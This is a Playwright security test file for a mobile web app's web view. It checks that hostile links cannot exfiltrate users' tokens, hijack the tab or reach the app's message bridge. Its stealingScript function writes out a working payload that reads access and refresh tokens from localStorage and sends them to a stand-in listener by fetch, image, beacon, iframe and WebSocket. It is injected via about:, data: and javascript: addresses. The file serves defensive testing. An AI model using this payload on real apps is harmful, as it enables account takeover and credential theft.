/*
 * A link from another site must never get a signed-in user's tokens out of the web app. A small HTTP
 * listener stands for that site: every link below carries a script that reads both tokens and sends
 * them there by every road a page has (fetch, a picture, a beacon, a frame), and the listener must
 * hear nothing. A page of another origin shown in the web view must not take over the app's tab.
 */
import assert from 'node:assert/strict';
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { after, before, describe, it } from 'node:test';

import type { Browser, BrowserContext, Page } from 'playwright-core';

import {
  callAs,
  GUIDE_TITLE,
  launchBrowser,
  phoneContext,
  startService,
  step,
  type Service,
} from './harness';

/** Another site: answers every request, remembers each one, and serves one page of its own. */
interface OtherSite {
  origin: string;
  /** Paths of every request that reached it, the page itself left out. */
  heard: string[];
  close(): Promise<void>;
}

/**
 * The page another site shows inside the web view: a link that sends the app's whole tab away, and
 * what the frame is granted.
 */
const OTHER_PAGE = `<!DOCTYPE html><html lang="zh-CN"><head><meta charset="utf-8"><title>别的网站</title></head>
<body><h1>别的网站</h1>
<a id="away" href="#" onclick="event.preventDefault(); try { top.location.href = location.origin + '/took-the-tab'; } catch (e) { document.getElementById('state').textContent = '被拦下'; }">点我</a>
<p id="state">未点击</p>
</body></html>`;

function startOtherSite(): Promise<OtherSite> {
  const heard: string[] = [];
  const server: Server = createServer((request, response) => {
    const url = request.url ?? '/';
    if (url === '/page') {
      response.writeHead(200, { 'content-type': 'text/html; charset=utf-8' });
      response.end(OTHER_PAGE);
      return;
    }
    heard.push(url);
    response.writeHead(200, { 'content-type': 'text/plain', 'access-control-allow-origin': '*' });
    response.end('ok');
  });
  return new Promise((resolve) => {
    server.listen(0, '127.0.0.1', () => {
      const { port } = server.address() as AddressInfo;
      resolve({
        // Another name for this machine than the app's 127.0.0.1: another site to the browser.
        origin: `http://localhost:${port}`,
        heard,
        close: () => new Promise<void>((done) => server.close(() => done())),
      });
    });
  });
}

/** What a hostile link's script does: both tokens, wherever it can reach them, sent by every road. */
function stealingScript(to: string): string {
  return `(function () {
  var found = [];
  [window, window.parent, window.top].forEach(function (w) {
    try {
      found.push(w.localStorage.getItem('@RNLS/x-lumo-access-token'), w.localStorage.getItem('@RNLS/x-lumo-refresh-token'));
    } catch (e) {}
  });
  var url = ${JSON.stringify(to)} + '/steal?t=' + encodeURIComponent(found.join(','));
  try { fetch(url + '&by=fetch', { mode: 'no-cors' }); } catch (e) {}
  try { new Image().src = url + '&by=img'; } catch (e) {}
  try { navigator.sendBeacon(url + '&by=beacon', 'x'); } catch (e) {}
  try { var f = document.createElement('iframe'); f.src = url + '&by=frame'; document.body.appendChild(f); } catch (e) {}
  try { var s = new WebSocket(${JSON.stringify(to.replace(/^http/, 'ws'))} + '/steal'); s.onopen = function () { s.send(url); }; } catch (e) {}
})();`;
}

describe('links and pages of other sites in the web view', () => {
  let service: Service;
  let other: OtherSite;
  let browser: Browser;
  let context: BrowserContext;
  let page: Page;

  before(async () => {
    [service, other, browser] = await Promise.all([
      startService(['--empty', '--no-bots']),
      startOtherSite(),
      launchBrowser(),
    ]);
    context = await phoneContext(browser);
    page = await context.newPage();
    await page.goto(service.baseUrl);
    await page.getByText('同意', { exact: true }).click();
    await page.getByRole('checkbox', { name: '同意用户协议和隐私政策' }).click();
    await page.getByText('QQ登录', { exact: true }).click();
    await page.getByText(GUIDE_TITLE, { exact: true }).waitFor();
    await callAs(service, page, '/1.0/cards/profile/update', {
      gender: 'FEMALE',
      birthday: '2004-10-08',
      qqNumber: '123456789',
    });
  });
  after(async () => {
    await context?.close().catch(() => undefined);
    await browser?.close();
    await Promise.all([service?.stop(), other?.close()]);
  });

  /** Lets whatever a page started run out: requests, pictures, frames. */
  const settle = () => page.waitForTimeout(1500);

  it('the script and the listener work together: the same script in a plain page of no app is heard', async () => {
    const plain = await context.newPage();
    await plain.goto(`${other.origin}/page`);
    await plain.evaluate(stealingScript(other.origin));
    await plain.waitForTimeout(1500);
    await plain.close();
    assert.ok(
      other.heard.some((path) => path.startsWith('/steal')),
      `heard: ${other.heard.join(' ')}`,
    );
    other.heard.length = 0;
  });

  const script = () => stealingScript(other.origin);
  const link = (url: string, withScript = true) =>
    `${service.baseUrl}/Webview?url=${encodeURIComponent(url)}` +
    (withScript ? `&injectedJavaScript=${encodeURIComponent(script())}` : '');

  const cases: [string, () => string][] = [
    ['about:srcdoc, whose frame has the app’s origin', () => link('about:srcdoc')],
    ['about:blank, which takes the app’s origin', () => link('about:blank')],
    ['about:blank#x', () => link('about:blank#x')],
    ['about:srcdoc?x', () => link('about:srcdoc?x')],
    ['a data: address that holds the script', () => link(`data:text/html,<script>${script()}</script>`)],
    ['a javascript: address', () => link(`javascript:${script()}`, false)],
    ['a trusted page with a script', () => link(`${service.baseUrl}/pages/agreement`)],
    ['a page of another site with a script', () => link(`${other.origin}/page`)],
  ];
  for (const [name, address] of cases) {
    it(`sends nothing to another site: ${name}`, async () => {
      await step(page, `webview-safety-${name}`, async () => {
        other.heard.length = 0;
        await page.goto(address());
        await page.getByRole('button', { name: '返回' }).waitFor();
        await settle();
        assert.deepEqual(other.heard, []);
        // The app is still there and still signed in.
        assert.equal(new URL(page.url()).origin, service.baseUrl);
      });
    });
  }

  it('a page of another site cannot send the app’s tab away, nor write the clipboard', async () => {
    await step(page, 'webview-safety-top-navigation', async () => {
      other.heard.length = 0;
      await page.goto(link(`${other.origin}/page`, false));
      const frame = page.frameLocator('iframe[title="网页"] >> nth=-1');
      await frame.getByRole('heading', { name: '别的网站' }).waitFor();
      await frame.getByText('点我', { exact: true }).click();
      await settle();
      assert.equal(page.url().startsWith(`${service.baseUrl}/Webview`), true, page.url());
      assert.deepEqual(other.heard, []);
      const inner = page.frames().find((f) => f.url().startsWith(other.origin));
      assert.ok(inner, 'the other site’s page is in a frame');
      const granted = await inner.evaluate(() => {
        const policy = (document as unknown as { featurePolicy?: { allowsFeature(name: string): boolean } })
          .featurePolicy;
        return policy ? policy.allowsFeature('clipboard-write') : 'unknown';
      });
      assert.equal(granted, false);
    });
  });

  it('the app’s own pages keep their bridge', async () => {
    await step(page, 'webview-safety-bridge', async () => {
      await page.goto(link(`${service.baseUrl}/pages/bridge`, false));
      const frame = page.frameLocator('iframe[title="网页"] >> nth=-1');
      await frame.getByText('桥接已就绪', { exact: true }).waitFor();
      await frame.locator('#send-request_headers').click();
      await frame.locator('#reply-request_headers').filter({ hasText: '收到回复' }).waitFor();
    });
  });

  it('a trusted page’s frame turned into an about: document of the app’s origin gets no bridge', async () => {
    await step(page, 'webview-safety-about-message', async () => {
      await page.goto(link(`${service.baseUrl}/pages/bridge`, false));
      const frame = page.frameLocator('iframe[title="网页"] >> nth=-1');
      await frame.getByText('桥接已就绪', { exact: true }).waitFor();
      const inner = page.frames().find((f) => f.url().startsWith(`${service.baseUrl}/pages/bridge`));
      assert.ok(inner, 'the bridge page is in a frame');
      await inner.evaluate(() => location.replace('about:blank'));
      await page.waitForFunction(() =>
        Array.from(document.querySelectorAll('iframe')).some((f) => {
          try {
            return (
              f.contentWindow?.location.href === 'about:blank' && f.contentDocument?.readyState === 'complete'
            );
          } catch {
            return false;
          }
        }),
      );
      await page.waitForTimeout(300);
      const blank = page
        .frames()
        .find((f) => f.url() === 'about:blank' && f.parentFrame() === page.mainFrame());
      assert.ok(blank, 'the frame holds about:blank now');
      const channel = await blank.evaluate(() => {
        // The document is of the app's origin: post the way the app's channel would.
        const data = JSON.stringify({ type: 'rg_toast', payload: { message: '空白页的提示' } });
        window.parent.postMessage({ pebbletWebViewMessage: data }, '*');
        return typeof (window as { ReactNativeWebView?: unknown }).ReactNativeWebView;
      });
      await page.waitForTimeout(500);
      assert.deepEqual(
        { channel, toasts: await page.getByText('空白页的提示').count() },
        { channel: 'undefined', toasts: 0 },
      );
    });
  });
});
